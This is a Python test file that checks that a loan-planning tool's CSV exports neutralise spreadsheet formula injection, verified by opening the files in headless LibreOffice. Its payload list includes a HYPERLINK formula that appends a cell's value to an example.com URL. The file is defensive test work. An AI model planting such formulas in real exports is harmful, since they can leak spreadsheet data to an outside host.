"""CSV outputs opened in a real spreadsheet, LibreOffice Calc (headless, its CSV import with
formulas evaluated, as a user's double click does): names that begin as formulas do (=, +, -, @)
come back as the text written, after its "'", where without it LibreOffice runs them; amounts
stay numbers.

Usage: csv_cells_test.py VANTREL
"""
import csv
import os
import shutil
import subprocess
import sys
import tempfile
import unittest

VANTREL = None

# Each would run in a spreadsheet: LibreOffice shows 3 for "=1+2" and "x" for the link.
NAMES = ['=1+2', '=HYPERLINK("http://example.com/"&A1,"x")', '+1+2', '-1+2', '@SUM(1+2)']
LOAN = ["--amount", "1000", "--rate", "12", "--term", "3p", "--start", "2027-12-15"]


def through_libreoffice(path, folder):
    """The rows of a CSV file as LibreOffice reads it and writes it back, every cell a text."""
    out = os.path.join(folder, "out")
    subprocess.run(["soffice", "--headless", "-env:UserInstallation=file://" + folder + "/profile",
                    "--infilter=CSV:44,34,76,1", "--convert-to",
                    "csv:Text - txt - csv (StarCalc):44,34,76,1", "--outdir", out, path],
                   check=True, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL, timeout=120)
    with open(os.path.join(out, os.path.basename(path)), newline="", encoding="utf-8") as read:
        return list(csv.reader(read))


class CsvCellsTest(unittest.TestCase):
    def setUp(self):
        if shutil.which("soffice") is None:
            self.skipTest("no LibreOffice (libreoffice-calc-nogui)")
        self.folder = tempfile.mkdtemp()

    def tearDown(self):
        shutil.rmtree(self.folder, ignore_errors=True)

    def run_vantrel(self, *args):
        return subprocess.run([VANTREL, "plan", *args], check=True, capture_output=True).stdout

    def written(self, name, data):
        path = os.path.join(self.folder, name)
        with open(path, "wb") as out:
            out.write(data)
        return path

    def test_a_plans_scenario_names(self):
        options = list(LOAN)
        for name in NAMES:
            options += ["--vs", name, "--rate", "11"]
        path = self.written("plan.csv", self.run_vantrel(*options, "--csv"))
        rows = through_libreoffice(path, self.folder)
        names = [row[0] for row in rows[1:]]
        self.assertEqual(sorted(set(names)), sorted(["base"] + ["'" + name for name in NAMES]))
        balance = rows[0].index("balance")
        self.assertEqual(rows[1][balance], "669.98")  # 1,000.00 less 330.02: a number still

    def test_a_plan_books_names_and_messages(self):
        book = "name,amount,rate,term\r\n" + "".join(
            '"' + name.replace('"', '""') + '",1000,12,3p\r\n' for name in NAMES)
        book += "=2+2,1000,-1,3p\r\n"  # refused: its message is a text cell
        book_path = self.written("book.csv", book.encode())
        result = subprocess.run([VANTREL, "plan", "--plans", book_path, "--csv"],
                                capture_output=True)
        rows = through_libreoffice(self.written("out.csv", result.stdout), self.folder)
        self.assertEqual([row[1] for row in rows[1:len(NAMES) + 1]],
                         ["'" + name for name in NAMES])
        error = rows[-1][-1]
        self.assertTrue(error and not error.startswith("="), error)


if __name__ == "__main__":
    VANTREL = os.path.abspath(sys.argv.pop(1))
    unittest.main()
